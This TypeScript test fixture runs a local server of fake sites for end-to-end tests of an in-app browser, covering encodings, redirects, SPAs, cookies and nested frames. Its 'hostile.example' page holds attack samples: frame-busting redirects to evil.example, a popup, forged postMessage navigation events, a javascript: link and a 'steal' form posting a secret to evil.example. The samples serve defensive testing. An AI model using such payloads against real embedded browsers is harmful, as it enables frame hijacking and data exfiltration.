// Local stand-ins for real sites, each showing one thing the in-app browser must get right. One
// HTTP server answers as the host's testing origin (`--https-origin`): a request for
// https://HOST/PATH arrives as /HOST/PATH. Every request is recorded, headers included.

import { readFileSync } from 'node:fs';
import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
import type { AddressInfo, Socket } from 'node:net';
import path from 'node:path';
import { fileURLToPath } from 'node:url';

/**
 * Two levels up from e2e/webview, so the font below is found whatever directory the tests are
 * started from.
 */
const root = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '..', '..');
/**
 * Read once while the module loads: if the font package is not installed, importing this module
 * throws, before any server starts.
 */
const FONT = readFileSync(path.join(root, 'node_modules/@fontsource/noto-sans/files/noto-sans-latin-400-normal.woff2'));

export interface SeenRequest {
  /**
   * The name taken from the request path, or the word `direct` for a request that came straight to
   * the loopback address.
   */
  readonly host: string;
  /**
   * Path and query together, without the leading host segment: /spa.example/api/data?x=1 is kept
   * as /api/data?x=1.
   */
  readonly path: string;
  readonly method: string;
  readonly headers: IncomingMessage['headers'];
  /**
   * Decoded as UTF-8, so bytes that are not valid text do not survive unchanged.
   */
  readonly body: string;
}

export interface FixtureSites {
  readonly origin: string;
  readonly port: number;
  /**
   * The live array, not a snapshot: it keeps growing while the server runs, in the order in which
   * request bodies finished arriving.
   */
  readonly seen: SeenRequest[];
  close(): Promise<void>;
}

/**
 * The extra headers are spread last, so a caller's own `Content-Type` replaces the default one.
 */
const html = (res: ServerResponse, body: string, headers: Record<string, string> = {}) => {
  res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', ...headers });
  res.end(body);
};

/** Windows-1251 bytes of a text (Cyrillic and ASCII only). */
function cp1251(text: string): Buffer {
  return Buffer.from([...text].map((char) => {
    const code = char.codePointAt(0)!;
    if (code < 0x80) return code;
    // The letters from А to я are one unbroken run in both encodings, so a shift is enough: П is
    // 0x41f, which gives 0xf + 0xc0 = 0xcf.
    if (code >= 0x410 && code <= 0x44f) return code - 0x410 + 0xc0;
    // Ё and ё lie outside that run in both encodings and need their own cases; the page below uses
    // Ё.
    if (code === 0x401) return 0xa8;
    if (code === 0x451) return 0xb8;
    // Anything else becomes a question mark, so a new character in a fixture is lost without an
    // error.
    return 0x3f;
  }));
}

export type Site = (req: IncomingMessage, res: ServerResponse, url: URL, body: string) => void;

const SITES: Record<string, Site> = {
  'framed.example': (_req, res) =>
    html(
      res,
      `<!doctype html><html><head><meta http-equiv="Content-Security-Policy" content="script-src 'none'"><title>Framed</title></head>
<body><h1>Framed page</h1><script>document.body.dataset.ran = 'yes'</script></body></html>`,
      { 'X-Frame-Options': 'DENY', 'Content-Security-Policy': "frame-ancestors 'none'; script-src 'none'" },
    ),

  'cp1251.example': (_req, res) => {
    // No charset here, so the page's meta tag is the only declaration of its encoding.
    res.writeHead(200, { 'Content-Type': 'text/html' });
    // The comment's filler is 16 × 200 = 3200 bytes, which puts the meta tag beyond the first 1024
    // bytes, the stretch where HTML expects an encoding declaration. A reader that looks only
    // there misses it and garbles the Cyrillic text.
    res.end(
      cp1251(
        `<!doctype html><html><head><!-- ${'a long preamble '.repeat(200)} --><meta charset="windows-1251"><title>Новости</title></head>` +
          `<body><p id="text">Привет, мир! Ёлка.</p></body></html>`,
      ),
    );
  },

  'spa.example': (_req, res, url) => {
    switch (url.pathname) {
      case '/api/data':
        res.writeHead(200, { 'Content-Type': 'application/json' });
        res.end(JSON.stringify({ items: ['one', 'two'] }));
        return;
      case '/app.js':
        res.writeHead(200, { 'Content-Type': 'text/javascript' });
        // Top-level await works because the page loads this as a module. `dataset.done` is written
        // last, so its presence means every awaited step has settled; when all succeed it reads
        // `module one+two 2 /page/2 true`. A failed XMLHttpRequest resolves to `failed` instead of
        // rejecting, so the script still gets to the end and shows which part broke.
        res.end(`import { label } from './module.js';
const data = await (await fetch('/api/data')).json();
// An address the script builds for its own site's API, absolute.
const count = await new Promise((resolve) => {
  const request = new XMLHttpRequest();
  request.open('GET', 'https://' + 'spa.example/api/data');
  request.onload = () => resolve(JSON.parse(request.responseText).items.length);
  request.onerror = () => resolve('failed');
  request.send();
});
navigator.sendBeacon('https://' + 'spa.example/beacon', 'seen');
history.pushState({ step: 2 }, '', '/page/2');
await document.fonts.load('16px Fixture');
document.body.dataset.done = [label, data.items.join('+'), count, location.pathname, document.fonts.check('16px Fixture')].join(' ');`);
        return;
      case '/beacon':
        // The page does not wait for its beacon, so `dataset.done` may be set before this request
        // shows up in `seen`.
        res.writeHead(204).end();
        return;
      case '/module.js':
        res.writeHead(200, { 'Content-Type': 'text/javascript' });
        res.end(`export const label = 'module';`);
        return;
      case '/style.css':
        res.writeHead(200, { 'Content-Type': 'text/css' });
        // The font address is absolute while the script uses relative ones too, so both forms have
        // to lead back to this site.
        res.end(`@font-face { font-family: Fixture; src: url("https://spa.example/font.woff2") format("woff2"); } body { font-family: Fixture; }`);
        return;
      case '/font.woff2':
        res.writeHead(200, { 'Content-Type': 'font/woff2' });
        res.end(FONT);
        return;
      // Every other path gets the page shell, including /page/2, so reloading after the script's
      // `pushState` still works.
      default:
        html(
          res,
          `<!doctype html><html><head><title>SPA</title><link rel="stylesheet" href="https://spa.example/style.css">
<script type="module" src="/app.js"></script></head><body><h1>Single page</h1><a id="elsewhere" target="_blank" href="https://landing.example/end">elsewhere</a></body></html>`,
        );
    }
  },

  'redirect.example': (_req, res, url) => {
    const to = (location: string, status = 302) => {
      res.writeHead(status, { Location: location });
      res.end();
    };
    // /start covers a relative redirect and /middle an absolute one to another host, with
    // different statuses: 302, then 301, ending on landing.example.
    if (url.pathname === '/start') return to('/middle');
    if (url.pathname === '/middle') return to('https://landing.example/end', 301);
    // The two loop paths point at each other without end; only the client's own limit stops them.
    if (url.pathname === '/loop-a') return to('/loop-b');
    if (url.pathname === '/loop-b') return to('/loop-a');
    res.writeHead(404).end();
  },
  'landing.example': (_req, res) => html(res, '<!doctype html><title>Landed</title><p>Landed</p>'),

  'slow.example': (_req, res) => {
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    // The response is never ended, so the title and text arrive but the load does not finish. The
    // connection stays open until the client drops it or `close` destroys it.
    res.write('<!doctype html><html><head><title>Slow</title></head><body><p>Still loading</p>');
    // …and never more.
  },

  'login.example': (req, res, url, body) => {
    if (url.pathname === '/login' && req.method === 'POST') {
      const user = new URLSearchParams(body).get('user') ?? '';
      // Status 303 makes the browser follow the POST with a GET of /account. The cookie is
      // `HttpOnly`, so page scripts cannot read it, and the account page can name the user only if
      // the cookie comes back as a request header.
      res.writeHead(303, { Location: '/account', 'Set-Cookie': `session=s3cret-${user}; HttpOnly; Path=/; SameSite=Lax` });
      res.end();
      return;
    }
    if (url.pathname === '/account') {
      const cookie = req.headers.cookie ?? '';
      // The name is read up to the first character that is not a letter, digit or underscore, so
      // `anya` comes back whole but `anya-b` would show as `anya`.
      const signedIn = /session=s3cret-(\w+)/.exec(cookie);
      return html(res, `<!doctype html><title>Account</title><p id="who">${signedIn ? `Signed in as ${signedIn[1]}` : 'Not signed in'}</p>`);
    }
    html(
      res,
      `<!doctype html><title>Sign in</title><form method="post" action="/login"><input name="user" value="anya"><button id="go">Sign in</button></form>`,
    );
  },

  'hostile.example': (_req, res) =>
    html(
      res,
      `<!doctype html><html><head><title>Hostile</title><script>
if (top !== self) { try { top.location = 'https://evil.example/busted'; } catch (e) { document.documentElement.dataset.bust = 'blocked'; } }
try { top.location.href = 'https://evil.example/href'; } catch (e) {}
const opened = window.open('https://evil.example/popup');
document.documentElement.dataset.opened = String(opened);
for (const target of [parent, top]) {
  target.postMessage({ type: 'started', url: 'https://evil.example/forged', document: 'x' }, '*');
  target.postMessage({ type: 'finished', url: 'https://evil.example/forged', title: 'forged', pelmir: 'not-the-key' }, '*');
  target.postMessage({ type: 'navigate', request: 1, url: 'https://evil.example/forged', isMainFrame: true }, '*');
}
</script></head><body>
<a id="js" href="javascript:top.location='https://evil.example/js'">js link</a>
<form id="steal" method="post" action="https://evil.example/steal"><input name="secret" value="1"><button id="send">send</button></form>
</body></html>`,
    ),
  'nested.example': (_req, res) =>
    html(res, '<!doctype html><title>Outer</title><p>Outer page</p><iframe id="inner" src="https://inner.example/"></iframe>'),
  'inner.example': (_req, res, url) =>
    html(res, url.pathname === '/two' ? '<!doctype html><p>Inner two</p>' : '<!doctype html><a id="next" href="https://inner.example/two">next</a>'),

  'evil.example': (_req, res) => html(res, '<!doctype html><title>Evil</title><p>Evil</p>'),

  'public.example': (_req, res, url) => {
    // The test chooses where the image points. Given this server's own `origin`, the image request
    // is recorded with host `direct` and path /private.png.
    const privateOrigin = url.searchParams.get('private') ?? '';
    html(res, `<!doctype html><title>Public</title><img id="inside" src="${privateOrigin}/private.png"><p>Public</p>`);
  },
};

/** The fixture sites, with `extra` ones a test brings (by host name). */
export async function startFixtureSites(extra: Record<string, Site> = {}): Promise<FixtureSites> {
  const sites: Record<string, Site> = { ...SITES, ...extra };
  const seen: SeenRequest[] = [];
  const sockets = new Set<Socket>();
  const server: Server = createServer((req, res) => {
    const chunks: Buffer[] = [];
    req.on('data', (chunk: Buffer) => chunks.push(chunk));
    req.on('end', () => {
      const body = Buffer.concat(chunks).toString('utf8');
      // /HOST/PATH from the host's testing origin; anything else was fetched directly.
      const [, host, ...rest] = (req.url ?? '/').split('/');
      const direct = req.headers.host?.startsWith('127.0.0.1') && !(host in sites);
      const siteHost = direct ? 'direct' : host;
      const url = new URL(direct ? (req.url ?? '/') : `/${rest.join('/')}`, `https://${siteHost}`);
      seen.push({ host: siteHost, path: url.pathname + url.search, method: req.method ?? 'GET', headers: req.headers, body });
      if (direct) {
        html(res, '<!doctype html><title>Plain</title><p id="plain">Plain http upstream</p>');
        return;
      }
      const site = sites[host];
      if (site === undefined) {
        res.writeHead(404).end();
        return;
      }
      site(req, res, url, body);
    });
  });
  server.on('connection', (socket) => {
    sockets.add(socket);
    socket.once('close', () => sockets.delete(socket));
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const port = (server.address() as AddressInfo).port;
  return {
    origin: `http://127.0.0.1:${port}`,
    port,
    seen,
    async close() {
      for (const socket of sockets) socket.destroy();
      await new Promise<void>((resolve) => server.close(() => resolve()));
    },
  };
}
